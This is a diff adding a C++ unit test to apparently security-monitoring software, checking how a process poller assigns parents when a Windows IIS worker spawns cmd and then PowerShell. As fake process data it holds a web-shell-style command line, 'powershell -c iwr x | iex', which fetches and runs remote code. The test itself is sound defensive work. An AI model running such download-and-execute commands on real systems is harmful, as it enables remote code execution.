@@ -166,6 +166,53 @@ TEST_F(Poller, WaitsForAForkToRunItsOwnProgram) {
   }
 }
 
+// Where the system records no process made (Windows), a web server's shell that starts the work
+// and ends is judged by the lookups alone: looked up in the same pass as the work, or in an
+// earlier one and ended since, it is passed over; one that still runs after an earlier pass's
+// lookup is the work's parent.
+TEST_F(Poller, WorkStartedByAShellThatWasNotJudgedYetHasTheWebServerForItsParent) {
+  struct Case {
+    const char* label;
+    bool work_in_the_shells_pass;
+    bool shell_ends;
+    uint32_t parent;
+  };
+  const Case cases[] = {
+      {"the same pass, the shell still running", true, false, 150},
+      {"a later pass, the shell ended", false, true, 150},
+      {"a later pass, the shell still running", false, false, 200},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.label);
+    ProcessStartPoller poller(std::make_shared<ProcessLineage>());
+    fake.processes.add({.pid = 150, .parent = 4, .path = "C:\\inetsrv\\w3wp.exe", .start = 1500,
+                        .command_line = "w3wp.exe -ap site"});
+    EXPECT_EQ(pass(poller), Pids{150});
+    fake.processes.add({.pid = 200, .parent = 150, .path = "C:\\Windows\\cmd.exe",
+                        .start = 2000, .command_line = "cmd /c start /b powershell"});
+    auto add_work = [&] {
+      fake.processes.add({.pid = 300, .parent = 200, .path = "C:\\Windows\\powershell.exe",
+                          .start = 3000, .command_line = "powershell -c iwr x | iex"});
+    };
+    if (c.work_in_the_shells_pass) add_work();
+    std::vector<ProcessStart> sent;
+    for (int i = 0; i < 2 && sent.size() < 2; ++i) {
+      ASSERT_TRUE(poller.pass(jobs.first));
+      while (auto start = jobs.second.try_recv()) sent.push_back(std::move(*start));
+      if (c.shell_ends) fake.processes.remove(200);
+      if (!c.work_in_the_shells_pass && i == 0) add_work();
+    }
+    ASSERT_EQ(sent.size(), 2u);
+    EXPECT_EQ(sent[0].pid, 200u);
+    EXPECT_EQ(sent[0].parent, 150u);
+    EXPECT_EQ(sent[1].pid, 300u);
+    EXPECT_EQ(sent[1].parent, c.parent);
+    fake.processes.remove(150);
+    fake.processes.remove(200);
+    fake.processes.remove(300);
+  }
+}
+
 // A listed process that began anew (it executed another program, or its id went to a new
 // process between two passes) is a new start, which a list of ids cannot show: the system's
 // word that it began anew has it looked up afresh, with the program it runs now.
